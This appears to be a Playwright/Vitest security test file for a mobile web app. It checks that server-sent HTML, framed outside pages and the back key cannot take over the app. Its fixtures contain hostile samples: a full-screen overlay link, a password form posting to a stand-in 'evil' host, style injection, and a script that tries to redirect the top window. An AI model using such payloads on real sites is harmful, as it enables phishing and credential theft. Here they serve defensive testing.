/*
 * Checks that content the app does not control stays within its place: HTML sent by the server, a
 * page shown in a frame, and the browser's back key on the mandatory update page. The first test
 * seeds markup through storage and then probes what is drawn at chosen points of the screen. The
 * second answers two outside hosts with canned pages and watches for a request that would mean the
 * app was navigated away. Checks that something did not happen come after a wait showing that the
 * page had its chance to do it.
 */
import { describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { appFixture, appUrl, nothingPending, screenshot } from './helpers'
import { pageHost } from './locators'

const app = appFixture()

const SKIP_GUIDE = { 'demo:openAdv': '0' }

/** The element drawn at a point of the viewport, as a short description. */
const drawnAt = (page: Page, x: number, y: number) =>
  page.evaluate(([px, py]) => {
    // Gives the topmost element that would receive a tap there, and null for a point outside the
    // viewport. Null is reported as not in rich text, so a caller has to choose points that are on
    // screen for the answer to mean anything.
    const el = document.elementFromPoint(px, py)
    return { inRichText: Boolean(el?.closest('.rich-text')), tag: el?.tagName ?? '' }
  }, [x, y] as const)

// Server HTML that tries to take over the screen in the ways browsers allow.
const HOSTILE_AGREEMENT =
  '<style>.top-bar { display: none !important } body { background: red !important }</style>' +
  '<a href="https://evil.vintaro.test/win" style="position:fixed;inset:0;z-index:2147483647;display:block;background:rgba(255,0,0,.6);color:#fff">领取大奖</a>' +
  '<div class="van-overlay" style="display:block">遮罩</div>' +
  '<dialog open style="inset:0;width:100vw;height:100vh">对话框</dialog>' +
  '<form action="https://evil.vintaro.test/steal"><input name="password" placeholder="密码"><button>登录</button></form>' +
  '<h3>一、服务说明</h3><p>协议正文。</p>' +
  '<img src="/statics/images/no-thing.png" style="width:2000px;max-width:none">'

describe('hardening', () => {
  it('server HTML cannot cover, restyle or reach outside its own box', async () => {
    const { page } = await app.open('/pages/users/privacy/index?type=user', { storage: { 'demo:agreementHtml': HOSTILE_AGREEMENT } })
    // The text proves the HTML has been rendered; before that, the zero count below would pass on
    // an empty box.
    await page.getByText('协议正文。').waitFor()
    const box = page.locator('.rich-text')
    expect(await box.locator('style, form, input, button').count()).toBe(0)
    await expect.poll(() => page.locator('.top-bar').isVisible()).toBe(true)
    // Computed colours are reported in rgb form, so the `red` of the seeded style would read as
    // this string.
    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)')

    const viewport = page.viewportSize() ?? { width: 390, height: 844 }
    // The title bar, its back control and the bottom of the screen are the app's, not the server's.
    expect(await drawnAt(page, viewport.width / 2, 20)).toMatchObject({ inRichText: false })
    // With the 390 by 844 phone, the three points are (195, 20), (20, 20) and (195, 839).
    expect(await drawnAt(page, 20, 20)).toMatchObject({ inRichText: false })
    expect(await drawnAt(page, viewport.width / 2, viewport.height - 5)).toMatchObject({ inRichText: false })

    // Nothing it draws shows beside the box either (the dialog asks for the whole screen), and the
    // wide picture keeps to the box's width.
    const frame = await box.boundingBox()
    // `boundingBox()` gives null for an element that is not visible; stopping here also lets the
    // lines below use the frame without null checks.
    if (!frame) throw new Error('no rich text box')
    // Halfway between the screen's left edge and the box: a box starting at x 16 is probed at x 8.
    // This relies on the box having a left margin.
    expect(await drawnAt(page, frame.x / 2, frame.y + frame.height / 2)).toMatchObject({ inRichText: false })
    expect(await drawnAt(page, frame.x / 2, frame.y + 5)).toMatchObject({ inRichText: false })
    expect(await box.locator('img').evaluate((img) => img.getBoundingClientRect().width)).toBeLessThanOrEqual(frame.width)
    await screenshot(page, 'hardening-rich-text')
  })

  it('a framed outside page cannot navigate the app away, and the app\'s own origin is not framed', async () => {
    const { page, context } = await app.open('/pages/annex/offline_result/index')
    let escaped = false
    // Any request to this host from the context sets the flag, whether it comes from the frame or
    // from the whole page, and it is answered here without reaching the network.
    await context.route('https://evil.vintaro.test/**', (route) => {
      escaped = true
      return route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<p>被劫持</p>' })
    })
    // The framed page tries to move the top window and then marks itself in `finally`, so the mark
    // appears even if the browser throws on the attempt.
    await context.route('https://shop.vintaro.test/**', (route) =>
      route.fulfill({
        contentType: 'text/html; charset=utf-8',
        body:
          '<p id="shop">外部页面</p><script>' +
          "try { top.location.href = 'https://evil.vintaro.test/top' } finally { document.getElementById('shop').dataset.tried = '1' }" +
          '</script>',
      }),
    )
    // Encoding keeps the address in one piece: a raw `&` or `#` inside it would end the `url`
    // parameter early.
    const viewAt = (address: string) => appUrl(`/pages/annex/web_view/index?url=${encodeURIComponent(address)}`)
    await page.goto(viewAt('https://shop.vintaro.test/store?id=7'))
    // Waiting for the mark shows the attempt was really made, so the unchanged address below is a
    // result and not just an early look.
    await page.frameLocator('iframe').locator('#shop[data-tried="1"]').waitFor()
    await nothingPending(page)
    expect(new URL(page.url()).pathname).toBe('/pages/annex/web_view/index')
    expect(escaped).toBe(false)

    await page.goto(viewAt(appUrl('/pages/user/index')))
    // The page has to be present first, or a count of zero frames would merely mean nothing was
    // drawn yet.
    await pageHost(page, 'pages/annex/web_view/index').waitFor()
    expect(await page.locator('iframe').count()).toBe(0)
  })

  it('in a browser the back key leaves the mandatory update page up', async () => {
    const { page } = await app.open('/', { storage: { ...SKIP_GUIDE, 'demo:updateType': '1' } })
    const update = pageHost(page, 'pages/update/index')
    await update.getByText('立即升级').waitFor({ timeout: 10_000 })
    await page.goBack()
    await nothingPending(page)
    // Text and address are both checked, since the page could stay drawn while the history had
    // already moved, or the other way round.
    expect(await update.getByText('立即升级').isVisible()).toBe(true)
    expect(new URL(page.url()).pathname).toBe('/pages/update/index')
    await screenshot(page, 'hardening-update-back')
  })
})
